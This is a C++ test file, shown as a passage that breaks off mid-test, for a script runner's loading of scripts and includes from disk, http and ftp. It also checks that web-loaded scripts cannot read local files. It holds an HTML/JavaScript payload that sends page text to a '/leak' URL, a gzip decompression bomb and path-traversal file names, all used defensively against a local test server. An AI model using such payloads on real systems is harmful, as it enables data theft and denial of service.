// Where a script and its includes come from, through the real binary: an include is read as the script
// itself is (the same encodings, enciphered ones with the run's password) from disk and from a web
// server, and one that cannot be read fails the run with its reason on the console and in the log; a
// script at a URL with a query or a fragment, or at an ftp location, runs as any other; a script from
// the web takes its includes and every other file only from the web.
#include "support/BinaryRunTest.h"
#include "support/peers/FtpPeer.h"
#include "support/peers/HttpPeer.h"

#include "runtime/base/Gzip.h"
#include "runtime/base/VTCrypt_win.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonObject>
#include <QRegularExpression>
#include <QSettings>
#include <QUrl>
#include <QUrlQuery>

#include <gtest/gtest.h>

#include <iterator>

namespace scriptlocations {

// Every file enciphered where the user chose no password is enciphered with this one; files made with
// it must keep opening.
const char kDefaultPassword[] = "6E21B5C8-D903-4b7e-9F14-2C8A05E7B6F1";
const char kScriptPassword[] = "S3cr-pw";

QByteArray enciphered(const QByteArray& plain, const QByteArray& password)
{
    QByteArray cipher;
    vortelan::encryptData(plain + QByteArray(1, '\0'), password, cipher);
    return cipher;
}

QJsonObject servedBytes(const QByteArray& bytes)
{
    return QJsonObject{{QStringLiteral("body_b64"), QString::fromLatin1(bytes.toBase64())}};
}

class ScriptLocationsEndToEnd : public testsupport::BinaryRunTest
{
protected:
    testsupport::RunOutcome run(const QString& script, const QString& password = QString())
    {
        QStringList arguments{script, QStringLiteral("-s"), QStringLiteral("1"), QStringLiteral("-g"), QStringLiteral("1"),
                              QStringLiteral("-m"), QStringLiteral("monkey")};
        if (!password.isEmpty())
            arguments << QStringLiteral("-p") << password;
        QFile::remove(xdg.path() + QStringLiteral("/data/Vortelan/Logs/Vortelan.log"));
        return runHere(arguments, {}, {QStringLiteral("VORTELAN_SCRIPT_PASSWORD")});
    }

    // The message is on the console and in the log as an error, and the run failed.
    void expectFailedWith(const testsupport::RunOutcome& outcome, const QString& message)
    {
        EXPECT_EQ(outcome.exitCode, 0) << outcome.err.toStdString();
        EXPECT_TRUE(outcome.err.contains(message)) << message.toStdString() << "\n" << outcome.err.toStdString();
        const QStringList lines = log().split(QLatin1Char('\n')).filter(message);
        ASSERT_FALSE(lines.isEmpty()) << message.toStdString() << "\n" << log().toStdString();
        EXPECT_TRUE(lines.first().contains(QStringLiteral("Error\t"))) << lines.first().toStdString();
    }
};

// The text as UTF-16 of either byte order, with or without its byte-order mark.
QByteArray utf16(const QString& text, bool littleEndian, bool mark)
{
    QByteArray bytes;
    for (const QChar c : (mark ? QString(QChar(0xFEFF)) : QString()) + text) {
        const char low = char(c.unicode() & 0xFF);
        const char high = char(c.unicode() >> 8);
        bytes.append(littleEndian ? low : high);
        bytes.append(littleEndian ? high : low);
    }
    return bytes;
}

// The three trials of a script whose data go to the loopback server's /up.
QByteArray uploadingScript(const QString& upload)
{
    return "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1-3 = t]\n</block>\n"
           "<data>\n/file = \"" + upload.toUtf8() + "\"\n/userid = \"lab1\"\n</data>\n";
}

} // namespace scriptlocations

using scriptlocations::ScriptLocationsEndToEnd;
using namespace scriptlocations;

// An include enciphered with the default password or with the script's own opens, and its values
// reach the data; one enciphered with another password, one of bytes that are no text and one in
// Latin-1 (as a current-format script must be UTF-8) are each the script's error: nothing runs
// without the include's elements.
TEST_F(ScriptLocationsEndToEnd, AnIncludeIsReadAsTheScriptIsAndOneThatCannotBeReadFailsTheRun)
{
    const QByteArray values = "<values>\n/frominc = \"caf\xc3\xa9\"\n</values>\n";
    const struct {
        const char* name;
        const char* file;
        QByteArray bytes;
        bool encipheredScript;  // the script itself enciphered with kScriptPassword and run with it
        QString message;        // empty: the run completes; %1 stands for the include's location
    } cases[] = {
        {"enciphered with the default password", "inc.vtxc", enciphered(values, kDefaultPassword), false, QString()},
        {"enciphered with the script's password", "inc.vtxc", enciphered(values, kScriptPassword), true, QString()},
        {"enciphered with another password", "inc.vtxc", enciphered(values, "another-pw"), false,
         QStringLiteral("Failed to read '%1'. The password is incorrect.")},
        {"bytes that are no text", "inc.vtx", QByteArray("\xff\xfe\x80\x00\x81", 5), false,
         QStringLiteral("Could not find a valid encoding for: '%1'.")},
        {"Latin-1 text", "inc.vtx", "<values>\n/frominc = \"caf\xe9\"\n</values>\n", false,
         QStringLiteral("Could not find a valid encoding for: '%1'.")},
    };
    testsupport::HttpPeer server;
    QJsonObject routes;
    for (int i = 0; i < int(std::size(cases)); ++i)
        routes.insert(QStringLiteral("/%1/%2").arg(i).arg(QLatin1String(cases[i].file)), servedBytes(cases[i].bytes));
    ASSERT_TRUE(server.start(routes)) << server.error().toStdString();

    for (const bool fromServer : {false, true}) {
        for (int i = 0; i < int(std::size(cases)); ++i) {
            const auto& c = cases[i];
            SCOPED_TRACE(std::string(c.name) + (fromServer ? " (http)" : " (disk)"));
            QFile::remove(dir.filePath(QStringLiteral("m_raw.vtdat")));
            const QString include = fromServer ? server.url(QStringLiteral("/%1/%2").arg(i).arg(QLatin1String(c.file)))
                                               : dir.filePath(QLatin1String(c.file));
            if (!fromServer)
                write(QLatin1String(c.file), c.bytes);
            const QByteArray script = "<include>\n/file = \"" + include.toUtf8() + "\"\n</include>\n"
                                      "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1 = t]\n</block>\n"
                                      "<data>\n/columns = (trialnum, values.frominc)\n</data>\n";
            QString scriptName = QStringLiteral("m.vtx");
            if (c.encipheredScript) {
                scriptName = QStringLiteral("m.vtxc");
                write(scriptName, enciphered(script, kScriptPassword));
            } else {
                write(scriptName, script);
            }
            const testsupport::RunOutcome outcome =
                run(scriptName, c.encipheredScript ? QString::fromLatin1(kScriptPassword) : QString());
            if (c.message.isEmpty()) {
                EXPECT_EQ(outcome.exitCode, 1) << outcome.err.toStdString();
                const QList<QHash<QString, QString>> rows = records(QStringLiteral("m_raw.vtdat"));
                ASSERT_EQ(rows.size(), 1) << outcome.err.toStdString();
                EXPECT_EQ(rows.first().value(QStringLiteral("values.frominc")), QStringLiteral("caf\u00e9"));
            } else {
                expectFailedWith(outcome, c.message.arg(include));
                EXPECT_FALSE(QFileInfo::exists(dir.filePath(QStringLiteral("m_raw.vtdat"))));
            }
        }
    }
}

// A script at a URL with a query or a fragment, enciphered or not, and one at an ftp location run to
// their end and upload their data. An enciphered script over http that is empty or breaks off is
// reported for what it is, not as a file that is missing.
TEST_F(ScriptLocationsEndToEnd, ScriptsAtUrlsWithQueriesOrAtFtpLocationsRun)
{
    testsupport::HttpPeer server;
    ASSERT_TRUE(server.start(QJsonObject{{QStringLiteral("/up"), QJsonObject{{QStringLiteral("status"), 200}}}}))
        << server.error().toStdString();
    const QByteArray plain = uploadingScript(server.url(QStringLiteral("/up")));
    testsupport::HttpPeer scripts;
    ASSERT_TRUE(scripts.start(QJsonObject{
        {QStringLiteral("/s.vtx"), servedBytes(plain)},
        {QStringLiteral("/e.vtxc"), servedBytes(enciphered(plain, kScriptPassword))},
        {QStringLiteral("/empty.vtxc"), QJsonObject{{QStringLiteral("body"), QString()}}},
        {QStringLiteral("/cut.vtxc"),
         QJsonObject{{QStringLiteral("body_b64"), QString::fromLatin1(enciphered(plain, kScriptPassword).left(40).toBase64())},
                     {QStringLiteral("headers"), QJsonArray{QJsonArray{QStringLiteral("Content-Length"), QStringLiteral("4000")}}},
                     {QStringLiteral("close"), true}}}}))
        << scripts.error().toStdString();
    testsupport::FtpPeer ftp;
    const bool ftpUp = ftp.start();
    if (ftpUp) {
        ASSERT_TRUE(ftp.addFile(QStringLiteral("exp/s.vtx"), plain));
        ASSERT_TRUE(ftp.addFile(QStringLiteral("exp/e.vtxc"), enciphered(plain, kScriptPassword)));
    }

    const auto uploads = [&server] {
        int count = 0;
        for (const testsupport::PeerRequest& request : server.requests())
            count += request.verb() == QLatin1String("POST") ? 1 : 0;
        return count;
    };
    QStringList locations = {scripts.url(QStringLiteral("/s.vtx?x=1")), scripts.url(QStringLiteral("/s.vtx#x")),
                             scripts.url(QStringLiteral("/e.vtxc?v=2"))};
    if (ftpUp)
        locations << ftp.url(QStringLiteral("/exp/s.vtx")) << ftp.url(QStringLiteral("/exp/e.vtxc"));
    for (const QString& location : locations) {
        SCOPED_TRACE(location.toStdString());
        const int before = uploads();
        const bool encipheredScript = location.contains(QLatin1String(".vtxc"));
        const testsupport::RunOutcome outcome =
            run(location, encipheredScript ? QString::fromLatin1(kScriptPassword) : QString());
        EXPECT_EQ(outcome.exitCode, 1) << outcome.err.toStdString();
        EXPECT_EQ(uploads(), before + 1) << outcome.err.toStdString();
        EXPECT_TRUE(log().contains(QStringLiteral("Script completed successfully."))) << log().toStdString();
    }

    const testsupport::RunOutcome empty = run(scripts.url(QStringLiteral("/empty.vtxc")), QString::fromLatin1(kScriptPassword));
    expectFailedWith(empty, QStringLiteral("Unable to open file '%1'. The file is empty.").arg(scripts.url(QStringLiteral("/empty.vtxc"))));
    const testsupport::RunOutcome cut = run(scripts.url(QStringLiteral("/cut.vtxc")), QString::fromLatin1(kScriptPassword));
    expectFailedWith(cut, QStringLiteral("Unable to open file '%1'. Transferred a partial file").arg(scripts.url(QStringLiteral("/cut.vtxc"))));
    for (const testsupport::RunOutcome* outcome : {&empty, &cut})
        EXPECT_FALSE(outcome->err.contains(QStringLiteral("File not found."))) << outcome->err.toStdString();
    // The download's own line says what went wrong, never only where.
    EXPECT_FALSE(cut.err.contains(QStringLiteral("Vortelan Error: Line "))) << cut.err.toStdString();
    EXPECT_TRUE(cut.err.contains(QStringLiteral("Vortelan Error: Transferred a partial file"))) << cut.err.toStdString();
    EXPECT_TRUE(empty.err.contains(QStringLiteral("Vortelan Error: The file is empty"))) << empty.err.toStdString();
    if (!ftpUp)
        GTEST_SKIP() << "vsftpd cannot run here: " << ftp.error().toStdString();
}

// A script with nothing to run (no bytes, blanks, or text without any element) fails with a word on
// the console and in the log. An enciphered script opened with a wrong password that happens to
// decipher to bytes ending in NUL is no text, and says the password is wrong. One at a web location
// whose name ends in "/" is taken by what it holds, and runs.
TEST_F(ScriptLocationsEndToEnd, AnEmptyScriptSaysSoAndAScriptAtAFolderLikeUrlRuns)
{
    for (const QByteArray& content : {QByteArray(), QByteArray("\xef\xbb\xbf"), QByteArray("\xff\xfe"),
                                      QByteArray(" \n\t\r\n")}) {
        SCOPED_TRACE(content.toHex().toStdString());
        write(QStringLiteral("empty.vtx"), content);
        expectFailedWith(run(QStringLiteral("empty.vtx")),
                         QStringLiteral("The script '%1' is empty: there is nothing to run.").arg(dir.filePath(QStringLiteral("empty.vtx"))));
    }
    // Text without one element is not called empty: random bytes among them, which count as errors.
    for (const QByteArray& content : {QByteArray("a note on the study\n"), QByteArray("hello world"),
                                      QByteArray("\x01\x1b\x7f\xc3\xa9\x13>\x02\xe2\x9a\xa1\x0e")}) {
        SCOPED_TRACE(content.toHex().toStdString());
        write(QStringLiteral("notes.vtx"), content);
        expectFailedWith(run(QStringLiteral("notes.vtx")),
                         QStringLiteral("The file '%1' is not a script's text: it holds no elements, so there is nothing to run.")
                             .arg(dir.filePath(QStringLiteral("notes.vtx"))));
    }

    const QByteArray cipher = enciphered(uploadingScript(QStringLiteral("http://127.0.0.1:9/up")), kScriptPassword);
    QByteArray wrong;
    for (int i = 0; wrong.isEmpty(); ++i) {
        const QByteArray candidate = "wrong-" + QByteArray::number(i);
        QByteArray plain;
        ASSERT_TRUE(vortelan::decryptData(cipher, candidate, plain));
        if (plain.endsWith('\0'))
            wrong = candidate;
    }
    write(QStringLiteral("e.vtxc"), cipher);
    expectFailedWith(run(QStringLiteral("e.vtxc"), QString::fromLatin1(wrong)),
                     QStringLiteral("Failed to read '%1'. The password is incorrect.").arg(dir.filePath(QStringLiteral("e.vtxc"))));
    testsupport::HttpPeer server;
    ASSERT_TRUE(server.start(QJsonObject{{QStringLiteral("/up"), QJsonObject{{QStringLiteral("status"), 200}}}}))
        << server.error().toStdString();
    testsupport::HttpPeer scripts;
    ASSERT_TRUE(scripts.start(QJsonObject{{QStringLiteral("/study/"), servedBytes(uploadingScript(server.url(QStringLiteral("/up"))))}}))
        << scripts.error().toStdString();
    const testsupport::RunOutcome folder = run(scripts.url(QStringLiteral("/study/")));
    EXPECT_EQ(folder.exitCode, 1) << folder.err.toStdString();
    EXPECT_TRUE(log().contains(QStringLiteral("Script completed successfully."))) << log().toStdString();
}

// A file from the web names files beside it on its server, never a file of this computer, however it
// came to be read: the script itself from the web, or a web file that a local script includes, at any
// depth. A local include there is refused with its reason, nothing of the file reaches the data or
// leaves the computer, and the run fails; a name relative to a web file is one on its server. An
// include beside a web script on its server is read.
TEST_F(ScriptLocationsEndToEnd, AFileFromTheWebIncludesOnlyFromTheWebAtAnyDepth)
{
    const QByteArray secretValue = "TopSecretValue7";
    const QString secret = dir.filePath(QStringLiteral("secret.vtx"));
    write(QStringLiteral("secret.vtx"), "<values>\n/secret = \"" + secretValue + "\"\n</values>\n");
    testsupport::HttpPeer data;
    ASSERT_TRUE(data.start(QJsonObject{{QStringLiteral("/up"), QJsonObject{{QStringLiteral("status"), 200}}}}))
        << data.error().toStdString();
    const QByteArray trials = uploadingScript(data.url(QStringLiteral("/up")));
    const auto including = [](const QString& file) { return "<include>\n/file = \"" + file.toUtf8() + "\"\n</include>\n"; };
    testsupport::HttpPeer server;
    ASSERT_TRUE(server.start(QJsonObject{
        {QStringLiteral("/local.vtx"), servedBytes(including(secret) + trials)},
        {QStringLiteral("/lib.vtx"), servedBytes(including(secret))},
        {QStringLiteral("/relative.vtx"), servedBytes(including(QStringLiteral("secret.vtx")))},
        {QStringLiteral("/first.vtx"), servedBytes(including(QStringLiteral("lib.vtx")))},
        {QStringLiteral("/beside.vtx"), servedBytes(including(QStringLiteral("inc/v.vtx")) + trials)},
        {QStringLiteral("/inc/v.vtx"), servedBytes("<values>\n/fromweb = 1\n</values>\n")}}))
        << server.error().toStdString();

    const QString refused = QStringLiteral("'%1' is not a valid setting. A script from a web location reads only "
                                           "files at web locations.")
                                .arg(secret);
    const struct {
        const char* name;
        QString script;   // run as given; a local one holds the trials, with the secret among its columns
        QString include;  // what the local script includes
        QString message;
    } cases[] = {
        {"web script, local include", server.url(QStringLiteral("/local.vtx")), QString(), refused},
        {"local script, web include, local include", QStringLiteral("m.vtx"), server.url(QStringLiteral("/lib.vtx")), refused},
        {"local script, web include, relative include", QStringLiteral("m.vtx"), server.url(QStringLiteral("/relative.vtx")),
         QStringLiteral("Unable to open file '%1'.").arg(server.url(QStringLiteral("/secret.vtx")))},
        {"local script, web include, web include, local include", QStringLiteral("m.vtx"),
         server.url(QStringLiteral("/first.vtx")), refused},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        if (!c.include.isEmpty()) {
            QByteArray script = including(c.include) + trials;
            script.replace("</data>", "/columns = (trialnum, values.secret)\n</data>");
            write(c.script, script);
        }
        const int uploadsBefore = data.requests().size();
        const testsupport::RunOutcome outcome = run(c.script);
        expectFailedWith(outcome, c.message);
        EXPECT_EQ(data.requests().size(), uploadsBefore);
        for (const testsupport::PeerRequest& request : data.requests())
            EXPECT_FALSE(request.body.contains(secretValue));
        EXPECT_FALSE(outcome.err.contains(QString::fromLatin1(secretValue))) << outcome.err.toStdString();
        EXPECT_FALSE(log().contains(QString::fromLatin1(secretValue))) << log().toStdString();
        // Data files beside the script and local copies of uploads alike.
        for (const QString& folder : {dir.path(), xdg.path()}) {
            QDirIterator files(folder, {QStringLiteral("*.vtdat*")}, QDir::Files, QDirIterator::Subdirectories);
            while (files.hasNext()) {
                const QString file = files.next();
                EXPECT_FALSE(testsupport::readFile(file).contains(secretValue)) << file.toStdString();
            }
        }
    }
    // The relative name was asked for on the server.
    bool relativeAsked = false;
    for (const testsupport::PeerRequest& request : server.requests())
        relativeAsked = relativeAsked || request.target() == QLatin1String("/secret.vtx");
    EXPECT_TRUE(relativeAsked);

    const testsupport::RunOutcome beside = run(server.url(QStringLiteral("/beside.vtx")));
    EXPECT_EQ(beside.exitCode, 1) << beside.err.toStdString();
    bool includeAsked = false;
    for (const testsupport::PeerRequest& request : server.requests())
        includeAsked = includeAsked || request.target() == QLatin1String("/inc/v.vtx");
    EXPECT_TRUE(includeAsked);
}

// A script from the web takes every file it names from the web, as its includes: a page, a picture or
// an instruction page named by a local path (the program's own log among them, which holds text a
// web script chose), and a batch's local script or folder, are each refused by name before anything
// runs; a picture's item set to a local file while it runs is refused by name as well. A page that
// would send what it read to the server is never shown, so the server hears nothing of it, and the
// batch's local script writes no data.
TEST_F(ScriptLocationsEndToEnd, AScriptFromTheWebTakesEveryFileFromTheWeb)
{
    const QByteArray secretValue = "TopSecretPage7";
    write(QStringLiteral("base.vtx"), "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1 = t]\n</block>\n");
    write(QStringLiteral("pic.png"), testsupport::readFile(QStringLiteral(VORTELAN_SOURCE_DIR "/tests/fixtures/images/four-pixels.png")));
    QDir(dir.path()).mkdir(QStringLiteral("lab"));
    write(QStringLiteral("lab/other.vtx"), "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1 = t]\n</block>\n");
    const QString logFile = xdg.path() + QStringLiteral("/data/Vortelan/Logs/Vortelan.log");
    const QByteArray trial = "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1 = t]\n</block>\n";
    const struct {
        const char* route;
        QByteArray script;
        QString refused;
    } cases[] = {
        {"/html.vtx", "<html h>\n/items = (\"" + dir.filePath(QStringLiteral("secret.htm")).toUtf8()
                          + "\")\n</html>\n<trial t>\n/stimulusframes = [1 = h]\n/validresponse = (57)\n</trial>\n"
                            "<block b>\n/trials = [1 = t]\n</block>\n",
         dir.filePath(QStringLiteral("secret.htm"))},
        {"/log.vtx", "<htmlpage p>\n/file = \"" + logFile.toUtf8() + "\"\n</htmlpage>\n" + trial
                         + "<expt>\n/preinstructions = (p)\n/blocks = [1 = b]\n</expt>\n",
         logFile},
        {"/picture.vtx", "<picture pic>\n/items = (\"" + dir.filePath(QStringLiteral("pic.png")).toUtf8()
                             + "\")\n</picture>\n<trial t>\n/stimulusframes = [1 = pic]\n/validresponse = (57)\n</trial>\n"
                               "<block b>\n/trials = [1 = t]\n</block>\n",
         dir.filePath(QStringLiteral("pic.png"))},
        {"/batch.vtx", "<batch>\n/file = \"" + dir.filePath(QStringLiteral("base.vtx")).toUtf8() + "\"\n</batch>\n",
         dir.filePath(QStringLiteral("base.vtx"))},
        {"/folder.vtx", "<batch>\n/directory = \"" + dir.filePath(QStringLiteral("lab")).toUtf8() + "\"\n</batch>\n",
         dir.filePath(QStringLiteral("lab"))},
        // Set while it runs, the item is refused by name as well, before the item's own failure.
        {"/runtime.vtx", "<picture pic>\n/items = (\"p.png\")\n</picture>\n<trial t>\n/ontrialbegin = [setitem(picture.pic, \""
                             + QUrl::fromLocalFile(dir.filePath(QStringLiteral("pic.png"))).toEncoded()
                             + "\", 1)]\n/stimulusframes = [1 = pic]\n/validresponse = (57)\n</trial>\n"
                               "<block b>\n/trials = [1 = t]\n</block>\n<data>\n/userid = \"lab1\"\n</data>\n",
         QUrl::fromLocalFile(dir.filePath(QStringLiteral("pic.png"))).toString()},
    };
    QJsonObject routes{{QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}},
                       {QStringLiteral("/p.png"), servedBytes(testsupport::readFile(dir.filePath(QStringLiteral("pic.png"))))},
                       {QStringLiteral("/a.vtx"), servedBytes(trial + "<data>\n/userid = \"lab1\"\n</data>\n")}};
    for (const auto& c : cases)
        routes.insert(QLatin1String(c.route), servedBytes(c.script));
    testsupport::HttpPeer server;
    ASSERT_TRUE(server.start(routes)) << server.error().toStdString();
    // What a page would run to send what it shows to the server: in a local page, and in the log, by a
    // run of a web script that has it in its query.
    const QByteArray leak = "<script>new Image().src = '" + server.url(QStringLiteral("/leak?")).toUtf8()
                            + "' + encodeURIComponent(document.documentElement.innerText);</script>";
    write(QStringLiteral("secret.htm"), "<html><body>" + secretValue + leak + "</body></html>");
    run(server.url(QStringLiteral("/a.vtx?")) + QString::fromLatin1(leak.toPercentEncoding("<>/()'+:.=?;")));
    ASSERT_TRUE(log().contains(QLatin1String("Image()"))) << log().toStdString();

    for (const auto& c : cases) {
        SCOPED_TRACE(c.route);
        // The log stays as the earlier runs left it.
        const testsupport::RunOutcome outcome =
            runHere({server.url(QLatin1String(c.route)), QStringLiteral("-s"), QStringLiteral("1"), QStringLiteral("-g"),
                     QStringLiteral("1"), QStringLiteral("-m"), QStringLiteral("monkey")},
                    {}, {QStringLiteral("VORTELAN_SCRIPT_PASSWORD")});
        const QString refused = QStringLiteral("'%1' is not a valid setting. A script from a web location reads only "
                                               "files at web locations.")
                                    .arg(c.refused);
        EXPECT_EQ(outcome.exitCode, 0) << outcome.err.toStdString();
        EXPECT_TRUE(outcome.err.contains(refused)) << outcome.err.toStdString();
        EXPECT_FALSE(outcome.err.contains(QStringLiteral("Unable to load the picture"))) << outcome.err.toStdString();
    }
    for (const testsupport::PeerRequest& request : server.requests()) {
        EXPECT_FALSE(request.target().startsWith(QLatin1String("/leak"))) << request.target().toStdString();
        EXPECT_FALSE(request.target().contains(QLatin1String(secretValue))) << request.target().toStdString();
        EXPECT_FALSE(request.body.contains(secretValue));
    }
    EXPECT_EQ(log().count(QStringLiteral("Script completed successfully.")), 1) << log().toStdString();
    for (const char* data : {"base_raw.vtdat", "lab/other_raw.vtdat"})
        EXPECT_FALSE(QFileInfo::exists(dir.filePath(QLatin1String(data)))) << data;
}

// A web script without a data element writes its data beside it on its server, for which it has no
// account: the load says so, before any trial, and nothing is sent.
TEST_F(ScriptLocationsEndToEnd, AWebScriptWithoutAnAccountForItsDefaultDataFailsAtLoad)
{
    const QByteArray trials = "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1-15 = t]\n</block>\n";
    testsupport::HttpPeer server;
    ASSERT_TRUE(server.start(QJsonObject{{QStringLiteral("/plain.vtx"), servedBytes(trials)},
                                         {QStringLiteral("/lab/"), servedBytes(trials)},
                                         {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}}}))
        << server.error().toStdString();
    for (const QString& script : {server.url(QStringLiteral("/plain.vtx")), server.url(QStringLiteral("/lab/"))}) {
        SCOPED_TRACE(script.toStdString());
        const testsupport::RunOutcome outcome = run(script);
        const QString folder = script.left(script.lastIndexOf(QLatin1Char('/')) + 1);
        expectFailedWith(outcome, QStringLiteral("Must specify /userid for data location '%1").arg(folder));
        if (script.endsWith(QLatin1String(".vtx"))) {
            EXPECT_TRUE(outcome.err.contains(QStringLiteral("Must specify /userid for data location '%1plain_raw.vtdat'.").arg(folder)))
                << outcome.err.toStdString();
        }
        EXPECT_FALSE(log().contains(QStringLiteral("Script completed successfully."))) << log().toStdString();
    }
    // No record was made: none sent, none kept in a local copy.
    for (const testsupport::PeerRequest& request : server.requests())
        EXPECT_EQ(request.verb(), QStringLiteral("GET")) << request.requestLine().toStdString();
    EXPECT_TRUE(QDir(xdg.path() + QStringLiteral("/data/Vortelan/Data")).entryList(QDir::Files).isEmpty());
}

// A web script's data leave no folder on this computer: its screen captures go where its local copies
// would, and the run completes.
TEST_F(ScriptLocationsEndToEnd, AWebScriptKeepsItsScreenCapturesWhereItsLocalCopiesGo)
{
    testsupport::HttpPeer server;
    ASSERT_TRUE(server.start(QJsonObject{
        {QStringLiteral("/cap.vtx"), servedBytes("<text x>\n/items = (\"X\")\n</text>\n<trial t>\n/stimulusframes = [1 = x]\n"
                                                 "/validresponse = (57)\n/screencapture = true\n</trial>\n"
                                                 "<block b>\n/trials = [1 = t]\n</block>\n<data>\n/userid = \"lab1\"\n</data>\n")},
        {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}}}))
        << server.error().toStdString();
    const testsupport::RunOutcome outcome = run(server.url(QStringLiteral("/cap.vtx")));
    EXPECT_EQ(outcome.exitCode, 1) << outcome.err.toStdString();
    const QStringList captures = QDir(xdg.path() + QStringLiteral("/data/Vortelan/Data/screencaptures"))
                                     .entryList({QStringLiteral("capraw_1_*.bmp")}, QDir::Files);
    EXPECT_EQ(captures.size(), 1) << outcome.err.toStdString();
}

// A download sent packed is unpacked no further than its limit, and refused as too large, by name: a
// script and a page past the script limit, a picture past the general limit of unpacked downloads.
TEST_F(ScriptLocationsEndToEnd, APackedDownloadIsUnpackedNoFurtherThanItsLimit)
{
    {
        QSettings settings(xdg.path() + QStringLiteral("/config/Cobaltwerks/Vortelan.ini"), QSettings::IniFormat);
        settings.beginGroup(QStringLiteral("5"));
        settings.setValue(QStringLiteral("Transfer/MaxScriptBytes"), 1000);
        settings.setValue(QStringLiteral("Transfer/MaxUncompressedBytes"), 100000);
    }
    const QByteArray bomb = vortelan::gzCompress(QByteArray(8 << 20, ' '));
    const QJsonObject packed{{QStringLiteral("body_b64"), QString::fromLatin1(bomb.toBase64())},
                             {QStringLiteral("headers"), QJsonArray{QJsonArray{QStringLiteral("Content-Encoding"), QStringLiteral("gzip")}}}};
    const QByteArray trial = "<trial t>\n/stimulusframes = [1 = s]\n/validresponse = (57)\n</trial>\n"
                             "<block b>\n/trials = [1 = t]\n</block>\n<data>\n/userid = \"lab1\"\n</data>\n";
    testsupport::HttpPeer server;
    ASSERT_TRUE(server.start(QJsonObject{
        {QStringLiteral("/bomb.vtx"), packed},
        {QStringLiteral("/bomb.htm"), packed},
        {QStringLiteral("/bomb.png"), packed},
        {QStringLiteral("/page.vtx"), servedBytes("<html s>\n/items = (\"bomb.htm\")\n</html>\n" + trial)},
        {QStringLiteral("/picture.vtx"), servedBytes("<picture s>\n/items = (\"bomb.png\")\n</picture>\n" + trial)},
        {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}}}))
        << server.error().toStdString();
    const struct {
        const char* script;
        const char* file;
        int limit;
    } cases[] = {{"/bomb.vtx", "/bomb.vtx", 1000}, {"/page.vtx", "/bomb.htm", 1000}, {"/picture.vtx", "/bomb.png", 100000}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.script);
        const testsupport::RunOutcome outcome = run(server.url(QLatin1String(c.script)));
        // Each refusal ends as a sentence.
        const QString tooLarge = QStringLiteral("Unable to open file '%1'. The file is larger than the limit of %2 bytes.")
                                     .arg(server.url(QLatin1String(c.file)))
                                     .arg(c.limit);
        // A script or page refused is said in its own words only: no internal file error with a line and a source.
        if (c.limit == 1000) {
            EXPECT_FALSE(outcome.err.contains(QStringLiteral("File error"))) << outcome.err.toStdString();
        }
        // The page's reason comes with the html element's own error, which says the limit too.
        if (QLatin1String(c.script) == QLatin1String("/page.vtx")) {
            expectFailedWith(outcome, QStringLiteral("Unable to load the html file '%1'. The file is larger than the limit of %2 bytes.")
                                          .arg(server.url(QLatin1String(c.file)))
                                          .arg(c.limit));
            EXPECT_TRUE(outcome.err.contains(tooLarge)) << outcome.err.toStdString();
        } else {
            expectFailedWith(outcome, tooLarge);
        }
    }
}

// A script at a URL whose folder and name are percent-encoded names its data files by the decoded
// name, as its folder is decoded: on the server (the name the upload gives) and in the local copy that
// a failed upload leaves. Decoded, a name that held "/", "\" or NUL is still one name in its folder,
// and one that held "../" or "..\" keeps its name.
TEST_F(ScriptLocationsEndToEnd, DataFilesAreNamedByTheDecodedNameOfTheirScript)
{
    const QByteArray trials = "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1-3 = t]\n</block>\n";
    const QByteArray account = "<data>\n/userid = \"lab1\"\n</data>\n";
    testsupport::HttpPeer http;
    ASSERT_TRUE(http.start(QJsonObject{
        {QStringLiteral("/my%20folder/main%20%C3%BC.vtx"), servedBytes(trials + account)},
        {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}}}))
        << http.error().toStdString();
    // A server that refuses every upload.
    testsupport::HttpPeer refusing;
    ASSERT_TRUE(refusing.start(QJsonObject{
        {QStringLiteral("/my%20folder/refused/main%20%C3%BC.vtx"), servedBytes(trials + account)},
        {QStringLiteral("/my%20folder/a%2Fb%5Cc%00d.vtx"), servedBytes(trials + account)},
        {QStringLiteral("/my%20folder/..%2F..%5Cmain.vtx"), servedBytes(trials + account)},
        {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 403}}}}))
        << refusing.error().toStdString();
    // Without its upload mode the ftp peer refuses every file sent to it.
    testsupport::FtpPeer ftp;
    const bool ftpUp = ftp.start();
    if (ftpUp) {
        ASSERT_TRUE(ftp.addFile(QStringLiteral("my folder/main \u00fc.vtx"), trials));
    }

    const struct {
        const char* name;
        QString script;
        QString dataName;
        bool uploaded; // else kept in a local copy
    } cases[] = {
        {"http, uploaded", http.url(QStringLiteral("/my%20folder/main%20%C3%BC.vtx")), QStringLiteral("main \u00fc_raw"), true},
        {"http, kept locally", refusing.url(QStringLiteral("/my%20folder/refused/main%20%C3%BC.vtx")),
         QStringLiteral("main \u00fc_raw"), false},
        {"http, a name holding a slash, a backslash and NUL", refusing.url(QStringLiteral("/my%20folder/a%2Fb%5Cc%00d.vtx")),
         QStringLiteral("a_b_c_d_raw"), false},
        {"http, a name that climbs folders", refusing.url(QStringLiteral("/my%20folder/..%2F..%5Cmain.vtx")),
         QStringLiteral("______main_raw"), false},
        {"ftp, kept locally", ftp.url(QStringLiteral("/my%20folder/main%20%C3%BC.vtx")), QStringLiteral("main \u00fc_raw"),
         false},
    };
    const QString copies = xdg.path() + QStringLiteral("/data/Vortelan/Data");
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        if (c.script.startsWith(QLatin1String("ftp:")) && !ftpUp)
            continue;
        QDir(copies).removeRecursively();
        const int requestsBefore = http.requests().size();
        const testsupport::RunOutcome outcome = run(c.script);
        if (c.uploaded) {
